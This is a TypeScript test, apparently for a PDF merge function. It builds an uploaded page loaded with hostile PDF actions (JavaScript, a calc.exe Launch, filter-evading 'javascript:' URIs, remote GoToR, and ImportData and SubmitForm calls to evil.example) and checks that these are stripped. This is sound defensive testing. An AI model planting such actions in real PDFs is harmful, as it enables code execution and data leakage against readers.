import { PDFDict, PDFDocument, PDFHexString, PDFName, PDFString } from "pdf-lib";
import { appendPdf } from "./merge.ts";

/** A page whose triggers and links hold each kind of action, safe ones among them. */
async function activePage(): Promise<Uint8Array> {
  const pdf = await PDFDocument.create();
  const page = pdf.addPage([595, 842]);
  const { context } = pdf;
  const link = (action: Record<string, string | PDFString | object>) =>
    context.register(
      context.obj({ Type: "Annot", Subtype: "Link", Rect: [0, 0, 10, 10], A: context.obj(action as never) }),
    );
  page.node.set(
    PDFName.of("AA"),
    context.obj({
      O: { S: "JavaScript", JS: PDFString.of("app.alert(1)") },
      C: { S: "Named", N: "NextPage" },
    }),
  );
  page.node.set(
    PDFName.of("Annots"),
    context.obj([
      link({ S: "Launch", F: PDFString.of("calc.exe") }),
      link({ S: "URI", URI: PDFString.of("https://garage-velmora.fr/") }),
      link({ S: "URI", URI: PDFString.of(" JavaScript:alert(1)") }),
      link({ S: "URI", URI: PDFHexString.fromText("javascript:alert(2)") }),
      link({ S: "URI", URI: PDFString.of("java\tscript:alert(3)") }),
      link({ S: "URI", URI: PDFString.of("\u0001jav\u0000ascript\n:alert(4)") }),
      link({ S: "GoToR", F: PDFString.of("\\\\evil.example\\share\\x.pdf"), D: [0, "Fit"] }),
      link({ S: "ImportData", F: PDFString.of("https://evil.example/data.fdf") }),
      link({
        S: "Named",
        N: "FirstPage",
        Next: [{ S: "SubmitForm", F: PDFString.of("https://evil.example") }],
      }),
      context.register(
        context.obj({
          Type: "Annot",
          Subtype: "Widget",
          Rect: [0, 0, 10, 10],
          A: { S: "SubmitForm", F: PDFString.of("https://evil.example") },
          AA: { K: { S: "JavaScript", JS: PDFString.of("event.rc = false") } },
        }),
      ),
    ]),
  );
  return pdf.save();
}

/** The `S` of every action the document holds, and the text of its URIs. */
async function actionsOf(bytes: Uint8Array): Promise<{ kinds: string[]; uris: string[]; scripts: number }> {
  const pdf = await PDFDocument.load(bytes);
  const kinds: string[] = [];
  const uris: string[] = [];
  let scripts = 0;
  const visit = (dict: PDFDict) => {
    const kind = dict.get(PDFName.of("S"));
    if (kind instanceof PDFName) kinds.push(kind.decodeText());
    const uri = dict.get(PDFName.of("URI"));
    if (uri instanceof PDFString || uri instanceof PDFHexString) uris.push(uri.decodeText());
    if (dict.has(PDFName.of("JS"))) scripts++;
    for (const [, value] of dict.entries()) if (value instanceof PDFDict) visit(value);
  };
  for (const [, object] of pdf.context.enumerateIndirectObjects())
    if (object instanceof PDFDict) visit(object);
  return { kinds: kinds.sort(), uris, scripts };
}

describe("appending uploaded pages", () => {
  it("strips script, launch, submit, remote and import actions, however a script address is written, and keeps the others", async () => {
    const base = await PDFDocument.create();
    base.addPage([595, 842]);
    const upload = await activePage();
    expect((await actionsOf(upload)).kinds).toEqual(
      expect.arrayContaining(["GoToR", "ImportData", "JavaScript", "Launch", "SubmitForm"]),
    );

    const merged = await (
      await appendPdf(await base.save(), upload, new Date(), { maxBytes: 2 ** 30, maxPages: 1000 })
    ).pdf.save();
    expect((await PDFDocument.load(merged)).getPageCount()).toBe(2);
    expect(await actionsOf(merged)).toEqual({
      kinds: ["Named", "Named", "URI"],
      uris: ["https://garage-velmora.fr/"],
      scripts: 0,
    });
  });
});
